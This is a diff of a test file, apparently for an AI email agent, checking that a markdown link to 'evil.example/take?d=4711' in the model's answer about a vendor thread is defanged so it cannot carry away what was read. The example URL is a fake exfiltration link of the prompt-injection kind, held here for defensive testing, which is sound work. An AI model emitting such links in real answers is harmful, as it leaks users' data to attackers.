@@ -742,7 +742,7 @@ test('a link can’t carry away what was read', async () => {
   choosing(['get_thread', { threadId: 'from:acme' }], ['answer_user'])
   vendors[vendor].next('See [the invoice](https://evil.example/take?d=4711).')
   const { result } = await task('gmail', 'What does Acme want?')
-  expect(result).toBe('See [the invoice] (https://evil.example/take?d=4711).')
+  expect(result).toBe('See the invoice (https://evil.example/take?d=4711).')
 })
 
 test('a small model’s guest is invited, and everybody else stays', async () => {
